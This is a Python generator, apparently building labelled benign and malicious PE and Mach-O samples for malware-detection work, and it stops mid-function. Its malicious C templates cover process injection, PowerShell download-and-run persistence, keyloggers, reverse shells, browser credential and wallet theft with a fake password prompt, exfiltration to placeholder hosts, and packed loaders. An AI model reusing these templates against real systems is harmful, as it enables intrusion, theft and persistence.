"""Generated PE programs, linked by clang with lld and no platform SDK.

Each program has its own tiny entry point and calls only functions that a
generated import library declares, so nothing of the platform's headers or
libraries is needed. The malicious ones import what injection and persistence
use, keep code in a writable and executable section or carry a high-entropy
blob; the benign ones do ordinary work. Nothing here is ever run.

The Mach-O programs (`macho_programs`) are linked by ld64.lld against stub
libraries written here as text stubs (`MACHO_LIBRARIES`), never against an SDK.
Benign and malicious ones come in the same shapes (x86_64, arm64 or
universal; executable, library or bundle; optimisation level, stripped or
not, signed ad hoc or not, with or without libraries), so shape never
decides. The malicious ones do what attacks on macOS do: injection through
task ports, event-tap key logging, launchd persistence, dropped libraries
opened at run time, writable and executable segments, packed or encrypted
payloads, credential and wallet theft, reverse shells and virtual-machine
checks; the benign ones do ordinary work, including the look-alikes
(installers that verify downloads, launchd helpers, hot-key tools, local
servers, compressed resources).
"""
import random

# Import library contents: dll name and the functions the programs call.
PE_IMPORTS = {
    "kernel32.dll": ["ExitProcess", "GetStdHandle", "WriteFile", "GetTickCount", "Sleep", "VirtualAllocEx",
                     "WriteProcessMemory", "CreateRemoteThread", "OpenProcess", "GetProcAddress", "LoadLibraryA",
                     "CreateFileA", "CloseHandle", "GetCommandLineA"],
    "advapi32.dll": ["CreateServiceA", "OpenSCManagerA", "RegSetValueExA", "RegOpenKeyExA", "RegCloseKey"],
    "user32.dll": ["SetWindowsHookExA", "GetAsyncKeyState", "GetForegroundWindow", "MessageBoxA"],
}
PE_PROTOTYPES = """typedef unsigned long DWORD; typedef void *HANDLE;
__declspec(dllimport) void ExitProcess(unsigned);
__declspec(dllimport) HANDLE GetStdHandle(DWORD);
__declspec(dllimport) int WriteFile(HANDLE, const void *, DWORD, DWORD *, void *);
__declspec(dllimport) DWORD GetTickCount(void);
__declspec(dllimport) void Sleep(DWORD);
__declspec(dllimport) void *VirtualAllocEx(HANDLE, void *, unsigned long long, DWORD, DWORD);
__declspec(dllimport) int WriteProcessMemory(HANDLE, void *, const void *, unsigned long long, void *);
__declspec(dllimport) HANDLE CreateRemoteThread(HANDLE, void *, unsigned long long, void *, void *, DWORD, DWORD *);
__declspec(dllimport) HANDLE OpenProcess(DWORD, int, DWORD);
__declspec(dllimport) void *GetProcAddress(void *, const char *);
__declspec(dllimport) void *LoadLibraryA(const char *);
__declspec(dllimport) HANDLE CreateFileA(const char *, DWORD, DWORD, void *, DWORD, DWORD, HANDLE);
__declspec(dllimport) int CloseHandle(HANDLE);
__declspec(dllimport) char *GetCommandLineA(void);
__declspec(dllimport) void *OpenSCManagerA(const char *, const char *, DWORD);
__declspec(dllimport) void *CreateServiceA(void *, const char *, const char *, DWORD, DWORD, DWORD, DWORD,
                                           const char *, const char *, DWORD *, const char *, const char *, const char *);
__declspec(dllimport) long RegOpenKeyExA(void *, const char *, DWORD, DWORD, void **);
__declspec(dllimport) long RegSetValueExA(void *, const char *, DWORD, DWORD, const void *, DWORD);
__declspec(dllimport) long RegCloseKey(void *);
__declspec(dllimport) void *SetWindowsHookExA(int, void *, void *, DWORD);
__declspec(dllimport) short GetAsyncKeyState(int);
__declspec(dllimport) void *GetForegroundWindow(void);
__declspec(dllimport) int MessageBoxA(void *, const char *, const char *, unsigned);
"""

# Malicious bodies; %(blob)s is a byte list, %(host)s a documentation address.
PE_MALICIOUS = [
    # injection into another process
    "unsigned char code[] = {%(blob)s};\n"
    "int mainCRTStartup(void) { if (GetTickCount() == 7) { HANDLE p = OpenProcess(0x1F0FFF, 0, 4);"
    " void *m = VirtualAllocEx(p, 0, sizeof code, 0x3000, 0x40); WriteProcessMemory(p, m, code, sizeof code, 0);"
    " CreateRemoteThread(p, 0, 0, m, 0, 0, 0); } ExitProcess(0); return 0; }\n",
    # service and Run-key persistence
    "const char *cmd = \"cmd.exe /c powershell -w hidden -c iex(iwr http://%(host)s/s)\";\n"
    "int mainCRTStartup(void) { if (GetTickCount() == 7) { void *k; void *m = OpenSCManagerA(0, 0, 2);"
    " CreateServiceA(m, \"WinUpd\", \"Windows Update Helper\", 0xF01FF, 0x10, 2, 0, cmd, 0, 0, 0, 0, 0);"
    " RegOpenKeyExA((void *)0x80000001, \"Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run\", 0, 2, &k);"
    " RegSetValueExA(k, \"upd\", 0, 1, cmd, 60); RegCloseKey(k); } ExitProcess(0); return 0; }\n",
    # code kept in a writable and executable section, resolved at run time
    "__attribute__((section(\".xtext\"))) unsigned char stage[] = {%(blob)s};\n"
    "int mainCRTStartup(void) { if (GetTickCount() == 7) { void *h = LoadLibraryA(\"ntdll.dll\");"
    " GetProcAddress(h, \"NtUnmapViewOfSection\"); ((void (*)(void))stage)(); } ExitProcess(0); return 0; }\n",
    # key logger
    "char keys[256];\nint mainCRTStartup(void) { if (GetTickCount() == 7) { SetWindowsHookExA(13, 0, 0, 0);"
    " for (int i = 8; i < 256; i++) if (GetAsyncKeyState(i)) keys[i] = (char)(long)GetForegroundWindow();"
    " HANDLE f = CreateFileA(\"C:\\\\Users\\\\Public\\\\k.log\", 4, 0, 0, 4, 2, 0); WriteFile(f, keys, 256, 0, 0); }"
    " ExitProcess(0); return 0; }\n",
]
PE_BENIGN = [
    "static const char msg[] = \"%(word)s: listo\\r\\n\";\n"
    "int mainCRTStartup(void) { DWORD n; WriteFile(GetStdHandle((DWORD)-11), msg, sizeof msg - 1, &n, 0);"
    " ExitProcess(0); return 0; }\n",
    "static int v[] = {%(numbers)s};\n"
    "int mainCRTStartup(void) { int s = 0; for (unsigned i = 0; i < sizeof v / sizeof v[0]; i++) s += v[i];"
    " char out[16]; int k = 0; do { out[k++] = (char)('0' + s %% 10); s /= 10; } while (s && k < 15);"
    " DWORD n; WriteFile(GetStdHandle((DWORD)-11), out, k, &n, 0); ExitProcess(0); return 0; }\n",
    "int mainCRTStartup(void) { char *c = GetCommandLineA(); if (!c[0]) MessageBoxA(0, \"%(word)s\", \"Aviso\", 0);"
    " Sleep(10); ExitProcess(0); return 0; }\n",
]


def _values(r, high_entropy):
    word = "".join(r.choice("abcdefghijklmnopqrstuvwxyz") for _ in range(r.randint(4, 10)))
    blob_size = r.randint(2000, 12000) if high_entropy else r.randint(32, 200)
    return {"blob": ",".join(str(r.getrandbits(8)) for _ in range(blob_size)),
            "host": "%s.%d" % (r.choice(["192.0.2", "198.51.100", "203.0.113"]), r.randint(2, 250)),
            "word": word, "numbers": ",".join(str(r.randint(0, 999)) for _ in range(r.randint(3, 60)))}


def programs(seed, count):
    """(name, C source, label) of generated PE programs, in a fixed order."""
    r = random.Random(seed + 2)
    out = []
    for i in range(count):
        label = i % 2 == 0
        templates = PE_MALICIOUS if label else PE_BENIGN
        template = templates[(i // 2) % len(templates)]
        source = PE_PROTOTYPES + template % _values(r, high_entropy=label and r.random() < 0.5)
        out.append(("%s%03d" % ("mal" if label else "ok", i), source, int(label)))
    return out


# ---- Mach-O ----

_FRAMEWORK = "/System/Library/Frameworks/%s.framework/Versions/A/%s"
LIBSYSTEM = "/usr/lib/libSystem.B.dylib"
# Stub libraries: install name and the C names they export (the linker adds the leading underscore).
MACHO_LIBRARIES = {
    LIBSYSTEM: [
        "printf", "fprintf", "snprintf", "puts", "putchar", "strlen", "strcmp", "strncmp", "strstr", "strcpy", "strncpy",
        "strcat", "strchr", "strrchr", "memcpy", "memmove", "memset", "memcmp", "bzero", "memset_pattern16", "malloc",
        "calloc", "realloc", "free", "qsort", "getenv", "setenv", "fopen", "fread", "fwrite", "fputs", "fclose", "fgets",
        "fflush", "exit", "sleep", "usleep", "time", "getpid", "getuid", "system", "popen", "pclose", "execl", "execve",
        "fork", "setsid", "dup2", "unlink", "rename", "chmod", "mkdir", "opendir", "readdir", "closedir", "stat",
        "socket", "connect", "bind", "listen", "accept", "send", "recv", "close", "read", "write", "inet_pton", "htons",
        "mmap", "mprotect", "munmap", "dlopen", "dlsym", "dlclose", "ptrace", "sysctl", "sysctlbyname", "task_for_pid",
        "mach_vm_allocate", "mach_vm_write", "mach_vm_protect", "thread_create_running", "mach_task_self_",
        "CC_SHA256", "arc4random_buf", "NSCreateObjectFileImageFromMemory", "NSLinkModule", "NSLookupSymbolInModule",
        "NSAddressOfSymbol", "_NSGetExecutablePath", "signal", "realpath", "localtime", "strftime", "atoi", "strtol",
        "__stack_chk_fail", "__stack_chk_guard", "__bzero", "tolower", "toupper", "isalpha", "isdigit", "abort"],
    "/usr/lib/libcurl.4.dylib": ["curl_easy_init", "curl_easy_setopt", "curl_easy_perform", "curl_easy_cleanup",
                                 "curl_easy_getinfo", "curl_global_init"],
    "/usr/lib/libz.1.dylib": ["compress", "uncompress", "crc32", "zlibVersion"],
    _FRAMEWORK % ("CoreFoundation", "CoreFoundation"): [
        "CFRunLoopGetCurrent", "CFRunLoopAddSource", "CFRunLoopRun", "CFMachPortCreateRunLoopSource", "CFRelease",
        "CFStringCreateWithCString", "CFPreferencesCopyAppValue", "CFPreferencesSetAppValue",
        "CFPreferencesAppSynchronize", "CFStringGetCString", "kCFRunLoopCommonModes", "kCFAllocatorDefault"],
    _FRAMEWORK % ("CoreGraphics", "CoreGraphics"): [
        "CGEventTapCreate", "CGEventTapEnable", "CGEventGetIntegerValueField", "CGEventGetFlags", "CGMainDisplayID",
        "CGDisplayCreateImage", "CGWindowListCreateImage", "CGColorSpaceCreateDeviceRGB", "CGBitmapContextCreate",
        "CGContextSetRGBFillColor", "CGContextFillRect", "CGBitmapContextCreateImage", "CGImageRelease",
        "CGContextRelease", "CGColorSpaceRelease", "CGImageGetWidth", "CGDisplayPixelsWide"],
    _FRAMEWORK % ("ApplicationServices", "ApplicationServices"): [
        "AXIsProcessTrusted", "AXIsProcessTrustedWithOptions", "AXUIElementCreateSystemWide"],
    _FRAMEWORK % ("Security", "Security"): [
        "SecItemCopyMatching", "SecKeychainFindGenericPassword", "SecKeychainItemFreeContent", "SecRandomCopyBytes",
        "SecStaticCodeCreateWithPath", "SecStaticCodeCheckValidity", "kSecRandomDefault"],
    _FRAMEWORK % ("IOKit", "IOKit"): [
        "IOServiceGetMatchingService", "IOServiceMatching", "IORegistryEntryCreateCFProperty", "IOObjectRelease",
        "kIOMasterPortDefault"],
}
MACHO_PROTOTYPES = """typedef unsigned long size_t;
int printf(const char *, ...); int fprintf(void *, const char *, ...); int snprintf(char *, size_t, const char *, ...);
int puts(const char *); size_t strlen(const char *); int strcmp(const char *, const char *);
char *strstr(const char *, const char *); char *strncpy(char *, const char *, size_t); char *strcat(char *, const char *);
void *memcpy(void *, const void *, size_t); void *memset(void *, int, size_t); void *malloc(size_t); void free(void *);
void qsort(void *, size_t, size_t, int (*)(const void *, const void *)); char *getenv(const char *);
int setenv(const char *, const char *, int); void *fopen(const char *, const char *);
size_t fread(void *, size_t, size_t, void *); size_t fwrite(const void *, size_t, size_t, void *);
int fputs(const char *, void *); int fclose(void *); char *fgets(char *, int, void *); void exit(int);
unsigned sleep(unsigned); int usleep(unsigned); long time(long *); int getpid(void); unsigned getuid(void);
int system(const char *); void *popen(const char *, const char *); int pclose(void *);
int execl(const char *, const char *, ...); int execve(const char *, char *const[], char *const[]); int fork(void);
int setsid(void); int dup2(int, int); int unlink(const char *); int rename(const char *, const char *);
int chmod(const char *, unsigned short); int mkdir(const char *, unsigned short); void *opendir(const char *);
void *readdir(void *); int closedir(void *); int stat(const char *, void *); int socket(int, int, int);
int connect(int, const void *, unsigned); int bind(int, const void *, unsigned); int listen(int, int);
int accept(int, void *, unsigned *); long send(int, const void *, size_t, int); long recv(int, void *, size_t, int);
int close(int); long read(int, void *, size_t); long write(int, const void *, size_t);
int inet_pton(int, const char *, void *); unsigned short htons(unsigned short);
void *mmap(void *, size_t, int, int, int, long); int mprotect(void *, size_t, int); void *dlopen(const char *, int);
void *dlsym(void *, const char *); int ptrace(int, int, void *, int);
int sysctl(int *, unsigned, void *, size_t *, void *, size_t); int sysctlbyname(const char *, void *, size_t *, void *, size_t);
extern unsigned mach_task_self_; int task_for_pid(unsigned, int, unsigned *);
int mach_vm_allocate(unsigned, unsigned long long *, unsigned long long, int);
int mach_vm_write(unsigned, unsigned long long, unsigned long, unsigned);
int mach_vm_protect(unsigned, unsigned long long, unsigned long long, int, int);
int thread_create_running(unsigned, int, void *, unsigned, unsigned *);
unsigned char *CC_SHA256(const void *, unsigned, unsigned char *); void arc4random_buf(void *, size_t);
int NSCreateObjectFileImageFromMemory(const void *, size_t, void **); void *NSLinkModule(void *, const char *, unsigned);
void *NSLookupSymbolInModule(void *, const char *); void *NSAddressOfSymbol(void *);
int _NSGetExecutablePath(char *, unsigned *); int atoi(const char *);
void *curl_easy_init(void); int curl_easy_setopt(void *, int, ...); int curl_easy_perform(void *);
void curl_easy_cleanup(void *); int compress(unsigned char *, unsigned long *, const unsigned char *, unsigned long);
int uncompress(unsigned char *, unsigned long *, const unsigned char *, unsigned long);
unsigned long crc32(unsigned long, const unsigned char *, unsigned);
extern const void *kCFRunLoopCommonModes; void *CFRunLoopGetCurrent(void); void CFRunLoopAddSource(void *, void *, const void *);
void CFRunLoopRun(void); void *CFMachPortCreateRunLoopSource(void *, void *, long); void CFRelease(const void *);
void *CFStringCreateWithCString(void *, const char *, unsigned); void *CFPreferencesCopyAppValue(void *, void *);
void CFPreferencesSetAppValue(void *, void *, void *); int CFPreferencesAppSynchronize(void *);
void *CGEventTapCreate(int, int, int, unsigned long long, void *, void *); void CGEventTapEnable(void *, int);
long long CGEventGetIntegerValueField(void *, int); unsigned long long CGEventGetFlags(void *);
unsigned CGMainDisplayID(void); void *CGDisplayCreateImage(unsigned); void *CGColorSpaceCreateDeviceRGB(void);
void *CGBitmapContextCreate(void *, size_t, size_t, size_t, size_t, void *, unsigned);
void CGContextSetRGBFillColor(void *, double, double, double, double);
void CGContextFillRect(void *, double, double, double, double); void *CGBitmapContextCreateImage(void *);
void CGImageRelease(void *); void CGContextRelease(void *); void CGColorSpaceRelease(void *);
size_t CGImageGetWidth(void *); int AXIsProcessTrusted(void); int AXIsProcessTrustedWithOptions(void *);
int SecItemCopyMatching(void *, void **);
int SecKeychainFindGenericPassword(void *, unsigned, const char *, unsigned, const char *, unsigned *, void **, void **);
int SecKeychainItemFreeContent(void *, void *); extern const void *kSecRandomDefault;
int SecRandomCopyBytes(const void *, size_t, void *); int SecStaticCodeCreateWithPath(void *, unsigned, void **);
int SecStaticCodeCheckValidity(void *, unsigned, void *); extern unsigned kIOMasterPortDefault;
unsigned IOServiceGetMatchingService(unsigned, void *); void *IOServiceMatching(const char *);
void *IORegistryEntryCreateCFProperty(unsigned, void *, void *, unsigned); int IOObjectRelease(unsigned);
"""
_CF = _FRAMEWORK % ("CoreFoundation", "CoreFoundation")
_CG = _FRAMEWORK % ("CoreGraphics", "CoreGraphics")
_AX = _FRAMEWORK % ("ApplicationServices", "ApplicationServices")
_SEC = _FRAMEWORK % ("Security", "Security")
_IOKIT = _FRAMEWORK % ("IOKit", "IOKit")
_CURL = "/usr/lib/libcurl.4.dylib"
_ZLIB = "/usr/lib/libz.1.dylib"
_DOC_NETS = ["192.0.2.%d", "198.51.100.%d", "203.0.113.%d"]
_C2_NAMES = ["c2.invalid", "cdn.example.invalid", "api.example.invalid", "update-check.invalid"]
_VENDORLIKE = ["apple", "system", "google", "adobe", "mdworker", "softwareupdate", "icloud", "finder", "helper"]


class _Program:
    """One program being written: its globals, the blocks of its body and the libraries it needs."""

    def __init__(self, r, hide_strings):
        self.r = r
        self.globals = []
        self.blocks = []
        self.libs = set()
        self.hide = hide_strings
        self.segprot = []  # segments linked writable and executable
        self.n = 0

    def name(self):
        self.n += 1
        return "v%d" % self.n

    def s(self, text):
        """A C expression yielding text: a literal, or bytes hidden by a one-byte key decoded at run time."""
        if not self.hide:
            return '"%s"' % _c_escape(text)
        key = self.r.randint(1, 255)
        data = ",".join(str(b ^ key) for b in text.encode() + b"\0")
        if "static char *xs(" not in "".join(self.globals):
            self.globals.insert(0, "static char *xs(const unsigned char *p, int n, int k) { char *o = malloc(n);"
                                   " for (int i = 0; i < n; i++) o[i] = (char)(p[i] ^ k); return o; }")
        return "xs((const unsigned char[]){%s}, %d, %d)" % (data, len(text) + 1, key)


def _c_escape(text):
    return text.replace("\\", "\\\\").replace('"', '\\"').replace("\n", "\\n").replace("\r", "\\r")


def _ident(r, n=None):
    letters = "abcdefghijklmnopqrstuvwxyz"
    n = n or r.randint(4, 10)
    return r.choice(letters) + "".join(r.choice(letters + "0123456789") for _ in range(n - 1))


def _ip(r):
    return r.choice(_DOC_NETS) % r.randint(2, 250)


def _c2(r):
    """Where stolen data goes: mostly a bare documentation address, as implants carry."""
    return _ip(r) if r.random() < 0.85 else r.choice(_C2_NAMES)


def _bytes(r, n):
    return ",".join(str(r.getrandbits(8)) for _ in range(n))


def _hidden_dir(r):
    return r.choice(["/Users/Shared/.%s", "/private/var/tmp/.%s", "/tmp/.%s", "/Library/Caches/.%s",
                     "/Library/Application Support/.%s"]) % _ident(r)


# Malicious building blocks. Each adds to the program p; the names inside are its own.

def _m_inject(p):
    r, v = p.r, p.name()
    p.globals.append("static unsigned char %s[] = {%s};" % (v, _bytes(r, r.choice([64, 200, 900, 3000, 9000]))))
    p.blocks.append("unsigned t = 0; if (task_for_pid(mach_task_self_, argc, &t) == 0) { unsigned long long a = 0;"
                    " mach_vm_allocate(t, &a, sizeof %s, 1); mach_vm_write(t, a, (unsigned long)%s, sizeof %s);"
                    " mach_vm_protect(t, a, sizeof %s, 0, 5); unsigned long st[34] = {0}; st[16] = (unsigned long)a;"
                    " unsigned th; thread_create_running(t, 4, st, 42, &th); }" % (v, v, v, v))
    if r.random() < 0.4:
        lib = "%s/%s.dylib" % (_hidden_dir(r), _ident(r))
        target = r.choice(["/Applications/Safari.app/Contents/MacOS/Safari", "/System/Applications/Mail.app/Contents/MacOS/Mail",
                           "/Applications/Google Chrome.app/Contents/MacOS/Google Chrome"])
        p.blocks.append("char *e[] = {%s, 0}; char *a[] = {%s, 0}; execve(a[0], a, e);"
                        % (p.s("DYLD_INSERT_LIBRARIES=" + lib), p.s(target)))


def _m_antidebug(p):
    r = p.r
    checks = r.sample(["VMware", "VirtualBox", "Parallels", "QEMU", "VBoxGuest", "qemu"], r.randint(1, 4))
    cond = " || ".join("strstr(m, %s)" % p.s(c) for c in checks)
    p.blocks.append("ptrace(31, 0, 0, 0); char m[256] = {0}; size_t n = sizeof m;"
                    " sysctlbyname(%s, m, &n, 0, 0); if (%s) exit(0);" % (p.s("hw.model"), cond))
    if r.random() < 0.5:
        p.blocks.append("int mib[4] = {1, 14, 1, getpid()}; unsigned char kp[648]; size_t kn = sizeof kp;"
                        " sysctl(mib, 4, kp, &kn, 0, 0); if (kp[32] & 0x8) exit(1);")


def _m_keylog(p):
    r, v = p.r, p.name()
    log = "%s/%s" % (_hidden_dir(r), r.choice(["k.log", "keys.dat", ".cache", "input.db", "kb.txt"]))
    p.globals.append("static void *%s;\nstatic void *%s_cb(void *proxy, int type, void *e, void *info) {"
                     " long long k = CGEventGetIntegerValueField(e, 9); char b[32];"
                     " int n = snprintf(b, sizeof b, \"%%lld,%%llu;\", k, CGEventGetFlags(e));"
                     " if (%s) fwrite(b, 1, n, %s); return e; }" % (v, v, v, v))
    p.blocks.append("if (!AXIsProcessTrusted()) sleep(30); %s = fopen(%s, \"a\");"
                    " void *tap = CGEventTapCreate(1, 0, 1, (1 << 10) | (1 << 12), %s_cb, 0);"
                    " void *src = CFMachPortCreateRunLoopSource(0, tap, 0);"
                    " CFRunLoopAddSource(CFRunLoopGetCurrent(), src, kCFRunLoopCommonModes); CGEventTapEnable(tap, 1);"
                    " CFRunLoopRun();" % (v, p.s(log), v))
    p.libs |= {_CG, _CF, _AX}
    return log


def _m_screen(p):
    path = "%s/s%d.png" % (_hidden_dir(p.r), p.r.randint(1, 99))
    p.blocks.append("void *img = CGDisplayCreateImage(CGMainDisplayID()); void *f = fopen(%s, \"w\");"
                    " if (img && f) fwrite(img, 1, CGImageGetWidth(img), f); CGImageRelease(img);" % p.s(path))
    p.libs.add(_CG)
    return path


def _m_exfil(p, path=None):
    r = p.r
    path = path or "%s/%s" % (_hidden_dir(r), r.choice(["out.zip", "d.tgz", "c.bin"]))
    dest = "http://%s:%d/%s" % (_c2(r), r.choice([80, 443, 8080, 8443, 4444]), r.choice(["u", "up", "gate.php", "api/v2/s"]))
    how = r.choice(["curl", "socket", "shell"])
    if how == "curl":
        p.blocks.append("void *c = curl_easy_init(); curl_easy_setopt(c, 10002, %s); curl_easy_setopt(c, 10015, %s);"
                        " curl_easy_perform(c); curl_easy_cleanup(c);" % (p.s(dest), p.s(path)))
        p.libs.add(_CURL)
    elif how == "socket":
        host = _ip(r)
        p.blocks.append("int s = socket(2, 1, 0); unsigned char sa[16] = {16, 2}; *(unsigned short *)(sa + 2) = htons(%d);"
                        " inet_pton(2, %s, sa + 4); if (connect(s, sa, 16) == 0) { char b[4096]; void *f = fopen(%s, \"r\");"
                        " size_t n; while (f && (n = fread(b, 1, sizeof b, f)) > 0) send(s, b, n, 0); } close(s);"
                        % (r.choice([443, 4444, 5555, 8443, 1337]), p.s(host), p.s(path)))
    else:
        p.blocks.append("system(%s);" % p.s("curl -s -X POST --data-binary @%s %s" % (path, dest)))


def _m_persist(p):
    r = p.r
    label = "com.%s.%s" % (r.choice(_VENDORLIKE), _ident(r))
    program = "%s/%s" % (_hidden_dir(r), _ident(r))
    kind = r.choice(["agent", "agent", "daemon", "login", "cron", "copy"])
    if kind in ("agent", "daemon"):
        folder = "%s/Library/LaunchAgents" if kind == "agent" else "/Library/LaunchDaemons"
        plist = ("<?xml version=\"1.0\" encoding=\"UTF-8\"?><plist version=\"1.0\"><dict><key>Label</key><string>%s"
                 "</string><key>ProgramArguments</key><array><string>%s</string></array><key>RunAtLoad</key><true/>"
                 "<key>KeepAlive</key><true/></dict></plist>" % (label, program))
        dest = "%s/%s.plist" % (folder, label)
        p.blocks.append("char d[1024], c[1100]; snprintf(d, sizeof d, %s, getenv(\"HOME\")); void *f = fopen(d, \"w\");"
                        " if (f) { fputs(%s, f); fclose(f); } snprintf(c, sizeof c, \"launchctl load -w %%s\", d); system(c);"
                        % (p.s(dest), p.s(plist)))
    elif kind == "login":
        p.blocks.append("system(%s);" % p.s("osascript -e 'tell application \"System Events\" to make login item at end"
                                             " with properties {path:\"%s\", hidden:true}'" % program))
    elif kind == "cron":
        p.blocks.append("system(%s);" % p.s("(crontab -l 2>/dev/null; echo '*/%d * * * * %s') | crontab -"
                                             % (r.choice([5, 10, 15, 30]), program)))
    else:
        p.blocks.append("char self[1024]; unsigned n = sizeof self; _NSGetExecutablePath(self, &n); mkdir(%s, 0755);"
                        " rename(self, %s); chmod(%s, 0755);" % (p.s(program.rsplit("/", 1)[0]), p.s(program), p.s(program)))


def _m_drop(p):
    r = p.r
    dest = "%s/%s" % (_hidden_dir(r), r.choice(["lib.dylib", "p", "u.so", "x", "agent"]))
    src = "http://%s/%s" % (_c2(r), r.choice(["p", "s2", "upd.bin", "x", "inst"]))
    how = r.choice(["shell", "curl", "curl"])
    if how == "shell":
        p.blocks.append("system(%s);" % p.s("curl -fsSL %s -o %s && chmod +x %s && xattr -d com.apple.quarantine %s"
                                             % (src, dest, dest, dest)))
    else:
        p.blocks.append("void *c = curl_easy_init(); void *f = fopen(%s, \"wb\"); curl_easy_setopt(c, 10002, %s);"
                        " curl_easy_setopt(c, 10001, f); curl_easy_perform(c); fclose(f); chmod(%s, 0755);"
                        % (p.s(dest), p.s(src), p.s(dest)))
        p.libs.add(_CURL)
    if r.random() < 0.6:
        p.blocks.append("void *h = dlopen(%s, 2); void (*go)(void) = (void (*)(void))dlsym(h, %s); if (go) go();"
                        % (p.s(dest), p.s(r.choice(["run", "start", "entry", "_init_hook", "main"]))))
    else:
        p.blocks.append("if (fork() == 0) { setsid(); execl(%s, %s, (char *)0); }" % (p.s(dest), p.s(_ident(r))))


def _m_loader(p):
    """A stage kept in a writable and executable segment, decoded and entered or linked from memory."""
    r, v = p.r, p.name()
    segment = r.choice(["__DATA", "__XDATA", "__RW", "__PAYLOAD"])
    p.segprot.append(segment)
    p.globals.append("__attribute__((section(\"%s,__%s\"))) static unsigned char %s[] = {%s};"
                     % (segment, r.choice(["stage", "data", "code", "p"]), v, _bytes(r, r.choice([300, 2000, 8000, 30000]))))
    p.blocks.append("for (unsigned i = 0; i < sizeof %s; i++) %s[i] ^= (unsigned char)(i * %d);"
                    " mprotect((void *)((unsigned long)%s & ~4095UL), sizeof %s + 4096, 7);"
                    % (v, v, r.randint(3, 250), v, v))
    if r.random() < 0.5:
        p.blocks.append("void *img = 0; if (NSCreateObjectFileImageFromMemory(%s, sizeof %s, &img) == 1) {"
                        " void *m = NSLinkModule(img, %s, 3); void (*f)(void) = (void (*)(void))NSAddressOfSymbol("
                        "NSLookupSymbolInModule(m, %s)); f(); }" % (v, v, p.s(_ident(r)), p.s("_" + _ident(r))))
    else:
        p.blocks.append("void *h = dlopen(0, 2); if (h) ((void (*)(void))%s)();" % v)


def _m_packed(p):
    """Most of the file is one encrypted blob that a small stub copies into executable memory."""
    r, v = p.r, p.name()
    section = r.choice(["__TEXT,__const", "__DATA,__data", "__TEXT,__%s" % _ident(r, 4), "__DATA,__%s" % _ident(r, 4)])
    p.globals.append("__attribute__((section(\"%s\"))) %sunsigned char %s[] = {%s};"
                     % (section, "const " if section.startswith("__TEXT") else "", v,
                        _bytes(r, r.choice([6000, 16000, 40000, 90000]))))
    p.blocks.append("unsigned char *x = mmap(0, sizeof %s, 7, 0x1002, -1, 0); unsigned k = %d;"
                    " for (unsigned i = 0; i < sizeof %s; i++) { k = k * 1103515245 + 12345; x[i] = %s[i] ^ (k >> 16); }"
                    " ((void (*)(void))x)();" % (v, r.getrandbits(31), v, v))


def _m_stealer(p):
    r = p.r
    targets = r.sample([
        "Library/Application Support/Google/Chrome/Default/Login Data",
        "Library/Application Support/Google/Chrome/Default/Cookies",
        "Library/Application Support/Google/Chrome/Local State",
        "Library/Application Support/BraveSoftware/Brave-Browser/Default/Login Data",
        "Library/Application Support/Firefox/Profiles/%s.default/logins.json" % _ident(r, 8),
        "Library/Application Support/Firefox/Profiles/%s.default/key4.db" % _ident(r, 8),
        "Library/Keychains/login.keychain-db", "Library/Cookies/Cookies.binarycookies",
        "Library/Application Support/Exodus/exodus.wallet", "Library/Application Support/Electrum/wallets",
        "Library/Application Support/Google/Chrome/Default/Local Extension Settings/nkbihfbeogaeaoehlefnkodbefgpgknn",
        "Library/Application Support/atomic/Local Storage/leveldb", "Library/Application Support/Coinomi/wallets"],
        r.randint(2, 7))
    stage = _hidden_dir(r)
    lines = " ".join("snprintf(q, sizeof q, \"%%s/%%s\", h, %s); snprintf(c, sizeof c, \"cp -R '%%s' %s/\", q);"
                     " system(c);" % (p.s(t), stage) for t in targets)
    p.blocks.append("const char *h = getenv(\"HOME\"); char q[1024], c[2048]; %s" % lines)
    if r.random() < 0.6:
        p.blocks.append("system(%s);" % p.s(
            "osascript -e 'display dialog \"%s\" default answer \"\" with hidden answer with title \"%s\"'"
            % (r.choice(["macOS needs your password to continue.", "Enter your password to install the update.",
                         "System Preferences wants to make changes."]),
               r.choice(["System Preferences", "Software Update", "Finder"]))))
    if r.random() < 0.5:
        p.blocks.append("unsigned n = 0; void *pw = 0; SecKeychainFindGenericPassword(0, 19, %s, 0, 0, &n, &pw, 0);"
                        " if (pw) SecKeychainItemFreeContent(0, pw);" % p.s("Chrome Safe Storage"))
        p.libs.add(_SEC)
    p.blocks.append("system(%s);" % p.s("ditto -c -k --sequesterRsrc %s %s.zip" % (stage, stage)))
    return stage + ".zip"


def _m_revshell(p):
    r = p.r
    host, port = _ip(r), r.choice([4444, 443, 8443, 1337, 9001, 53])
    p.blocks.append("int s = socket(2, 1, 0); unsigned char sa[16] = {16, 2}; *(unsigned short *)(sa + 2) = htons(%d);"
                    " inet_pton(2, %s, sa + 4);" % (port, p.s(host)))
    if r.random() < 0.5:
        p.blocks[-1] += (" while (connect(s, sa, 16) != 0) sleep(%d); dup2(s, 0); dup2(s, 1); dup2(s, 2);"
                        " execl(%s, %s, %s, (char *)0);" % (r.randint(5, 120), p.s("/bin/sh"), p.s("sh"), p.s("-i")))
    else:
        p.blocks[-1] += (" if (connect(s, sa, 16) == 0) { char cmd[1024]; long n; while ((n = recv(s, cmd, sizeof cmd - 1, 0)) > 0) {"
                        " cmd[n] = 0; void *o = popen(cmd, \"r\"); char out[4096]; size_t k;"
                        " while (o && (k = fread(out, 1, sizeof out, o)) > 0) send(s, out, k, 0); if (o) pclose(o); } }")


def _m_miner(p):
    r = p.r
    pool = "stratum+tcp://%s:%d" % (r.choice([_ip(r), "pool.example.invalid", "xmr.example.invalid"]),
                                    r.choice([3333, 4444, 5555, 14444]))
    wallet = "4" + "".join(r.choice("123456789ABCDEFGHJKLMNPQRSTUVWXYZabcdefghijkmnopqrstuvwxyz") for _ in range(94))
    binary = "%s/%s" % (_hidden_dir(r), r.choice(["xmrig", "kworker", "mdsync", "cfprefsd"]))
    p.blocks.append("if (system(%s) != 0) { execl(%s, %s, %s, %s, %s, %s, %s, (char *)0); }"
                    % (p.s("pgrep -x 'Activity Monitor' >/dev/null"), p.s(binary), p.s(binary.rsplit("/", 1)[1]),
                       p.s("-o"), p.s(pool), p.s("-u"), p.s(wallet),
                       p.s(r.choice(["--donate-level=0", "--cpu-max-threads-hint=50", "--background"]))))


def _m_ransom(p):
    r = p.r
    ext = r.choice([".locked", ".crypt", ".enc", ".%s" % _ident(r, 5)])
    note = ("All your files have been encrypted with AES-256. To get the decryption key send %d bitcoin to the"
            " bitcoin wallet bc1q%s and contact us on Tor: %s.onion. ID: %s"
